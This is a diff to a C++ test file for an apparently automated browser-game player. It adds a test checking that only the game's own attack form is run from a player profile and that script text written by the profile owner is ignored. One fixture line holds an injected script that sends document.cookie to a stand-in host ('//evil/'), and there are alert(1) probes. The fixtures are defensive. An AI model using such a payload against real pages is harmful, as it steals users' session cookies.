@@ -102,15 +102,16 @@ TEST(PlayerMode, ProfileWithoutMarkersKeepsEarlierFiguresAndTheProfileUrl)
     r.Tick(PlayerList());
     r.Forget();
 
-    // No figures: judged with 1 and 10 again. No attack call: the profile
-    // itself is opened again and its page then judged as a fight page.
+    // No figures: the earlier 1 and 10 stay. No attack call: nothing to run,
+    // the player is skipped and the list looked at again.
     r.settings.UserAlliance = 1;
     r.settings.UserRating = 10;
     r.Page(Profile(nullptr, nullptr, false));
     EXPECT_EQ(r.m.TargetAlliance, 1);
     EXPECT_EQ(r.m.TargetRating, 10);
-    EXPECT_EQ(r.Navs(), QStringList{kProfileUrl});
-    EXPECT_EQ(r.m.AttackStep, 4);
+    EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});
+    EXPECT_EQ(r.m.AttackStep, 1);
+    EXPECT_EQ(r.Statuses().last(), "На странице игрока нет обычной формы атаки: игрок пропущен.");
 
     // A later line with the same marker overwrites the earlier one.
     Rig twice;
@@ -121,6 +122,39 @@ TEST(PlayerMode, ProfileWithoutMarkersKeepsEarlierFiguresAndTheProfileUrl)
     EXPECT_EQ(twice.m.TargetAlliance, 2);
     EXPECT_EQ(twice.m.TargetRating, 20);
     EXPECT_EQ(twice.m.AttackStep, 4);
+}
+
+TEST(PlayerMode, OnlyThePlainAttackFormOfAProfileEverRuns)
+{
+    // A profile's owner writes text of their own on the page: a line holding
+    // the marker followed by a script of theirs never runs; among several
+    // marker lines the last plain form submission counts.
+    const QString plain = QStringLiteral("<A onclick=\"document.getElementById('attack_user_7').submit();\">Напасть</A>");
+    struct Case {
+        const char* name;
+        QStringList extra;   // lines after the profile's figures
+        QString nav;         // empty: the player is skipped
+    };
+    const Case cases[] = {
+        {"the owner's script after the marker",
+         {QStringLiteral("<P>document.getElementById('attack_user_1'); fetch('//evil/?c='+document.cookie); submit();</P>")},
+         {}},
+        {"the owner's line after the game's form", {plain, QStringLiteral("<P>document.getElementById('attack_user')+alert(1); submit();</P>")},
+         QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
+        {"the game's form after the owner's line", {QStringLiteral("<P>document.getElementById('attack_user');x(); submit();</P>"), plain},
+         QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        Rig r;
+        r.StartIn(2);
+        r.Page(PlayerList());
+        r.Tick(PlayerList());
+        r.Forget();
+        r.Page(Profile("1", "10", false) + c.extra);
+        EXPECT_EQ(r.Navs(), QStringList{c.nav.isEmpty() ? kInvasionUrl : c.nav});
+        EXPECT_EQ(r.m.AttackStep, c.nav.isEmpty() ? 1 : 4);
+    }
 }
 
 TEST(PlayerMode, FightPageTestsRunInTheirOrder)
